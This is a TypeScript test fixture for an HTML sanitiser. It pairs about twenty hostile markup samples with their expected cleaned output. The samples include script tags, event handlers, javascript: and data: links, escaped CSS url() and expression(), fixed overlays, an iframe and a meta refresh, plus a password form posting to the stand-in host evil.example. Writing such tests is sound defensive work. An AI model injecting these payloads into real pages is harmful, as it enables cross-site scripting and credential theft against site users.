// Hostile server markup and what the sanitiser must leave of it. Shared by the unit
// test and the browser run, which shows each through the app's markup component.
// A script that runs sets window.__xss; everything that fetches aims at HOSTILE_ORIGIN.

export const HOSTILE_ORIGIN = 'https://evil.example';

/**
 * One input paired with its expected output. Where `html` and `safe` are equal, as in the last two
 * entries, the case guards against removing too much.
 */
export interface MarkupCase {
  name: string;
  /**
   * In template literals a doubled backslash stands for one, so `u\\72l(` reaches the sanitiser as
   * `u\72l(`. CSS reads `\72` as the letter r, which makes it `url(`; with a single backslash in
   * the source the case would no longer hold that escape.
   */
  html: string;
  /** The sanitised markup. */
  safe: string;
}

/**
 * Joins with its own slash, so paths are given without a leading one: `evil('bg.png')` ends in
 * `/bg.png`, and `evil('')`, used by the refresh case, is the origin with a bare slash.
 */
const evil = (path: string) => `${HOSTILE_ORIGIN}/${path}`;

/**
 * What goes depends on the kind of markup. A script, style or frame disappears with its content,
 * while form controls lose their tags but keep their text, so the form leaves just 'Войти' and the
 * select leaves its option. Styles are cut by declaration: `color: red` outlives the background
 * beside it, and the attribute itself goes once no declaration is left, as in the image set case.
 * Of the layer styles only `position` is dropped, whatever its capitals, prefix, `!important` or
 * inner comment. Kept declarations hold their own spacing, so `top:0` and `top: 0` both occur in
 * `safe`.
 */
export const HOSTILE_MARKUP: readonly MarkupCase[] = [
  {
    name: 'a script element',
    html: '<p>Привет</p><script>window.__xss = 1</script>',
    safe: '<p>Привет</p>',
  },
  {
    name: 'an event attribute',
    html: '<img src="x.png" onerror="window.__xss = 1">',
    safe: '<img src="x.png">',
  },
  {
    name: 'an onclick on a link',
    html: '<a href="/rules/" onclick="window.__xss = 1">Правила</a>',
    safe: '<a href="/rules/">Правила</a>',
  },
  {
    name: 'a javascript: link',
    html: '<a href="javascript:window.__xss = 1">x</a>',
    safe: '<a>x</a>',
  },
  {
    name: 'a data: link',
    html: '<a href="data:text/html,<script>window.__xss = 1</script>">x</a>',
    safe: '<a>x</a>',
  },
  {
    name: 'an svg onload',
    html: '<svg onload="window.__xss = 1"><circle r="1"></circle></svg>',
    safe: '<svg><circle r="1"></circle></svg>',
  },
  {
    name: 'a style background that fetches, the colour kept',
    html: `<p style="color: red; background: url(${evil('bg.png')})">Текст</p>`,
    safe: '<p style="color: red">Текст</p>',
  },
  {
    name: 'a style image set that fetches',
    html: `<p style="background-image: image-set('${evil('set.png')}' 1x)">Текст</p>`,
    safe: '<p>Текст</p>',
  },
  {
    name: 'a style url written with a CSS escape',
    html: `<p style="background: u\\72l(${evil('escaped.png')}); font-weight: bold">Текст</p>`,
    safe: '<p style="font-weight: bold">Текст</p>',
  },
  {
    name: 'a fixed layer over the screen',
    html: '<div style="position: fixed; inset: 0; z-index: 99999; background: white">Сеанс истёк</div>',
    safe: '<div style="inset: 0; z-index: 99999; background: white">Сеанс истёк</div>',
  },
  {
    name: 'sticky positioning in capitals',
    html: '<div style="POSITION:Sticky;top:0">Шапка</div>',
    safe: '<div style="top:0">Шапка</div>',
  },
  {
    name: 'prefixed sticky positioning that insists',
    html: '<div style="position: -webkit-sticky !important; top: 0">Шапка</div>',
    safe: '<div style="top: 0">Шапка</div>',
  },
  {
    name: 'fixed positioning split by a comment',
    html: '<div style="position: /**/fixed; inset: 0">Слой</div>',
    safe: '<div style="inset: 0">Слой</div>',
  },
  {
    name: 'a style expression and import',
    html: `<p style="width: expression(window.__xss = 1); @import '${evil('x.css')}'; color: blue">Текст</p>`,
    safe: '<p style="color: blue">Текст</p>',
  },
  {
    name: 'a form asking for a password',
    html: `<form action="${evil('steal')}"><input type="password" name="password"><button>Войти</button></form>`,
    safe: 'Войти',
  },
  {
    name: 'a select and a text area',
    html: '<select name="s"><option>Да</option></select><textarea name="t">Ответ</textarea>',
    safe: '<option>Да</option>Ответ',
  },
  {
    name: 'a style element',
    html: `<p>Текст</p><style>div { background: url(${evil('page.png')}) } p { position: fixed }</style>`,
    safe: '<p>Текст</p>',
  },
  {
    name: 'a frame outside the video player',
    html: `<iframe src="${evil('embed')}" allow="camera; microphone; geolocation"></iframe><p>Текст</p>`,
    safe: '<p>Текст</p>',
  },
  {
    name: 'a refresh to another site',
    html: `<meta http-equiv="refresh" content="0;url=${evil('')}"><p>Текст</p>`,
    safe: '<p>Текст</p>',
  },
  {
    name: 'plain markup',
    html: '<b>Баллы</b> <i>начислены</i>',
    safe: '<b>Баллы</b> <i>начислены</i>',
  },
  {
    name: 'a harmless style',
    html: '<p style="color: #c00; text-align: center">Внимание</p>',
    safe: '<p style="color: #c00; text-align: center">Внимание</p>',
  },
];
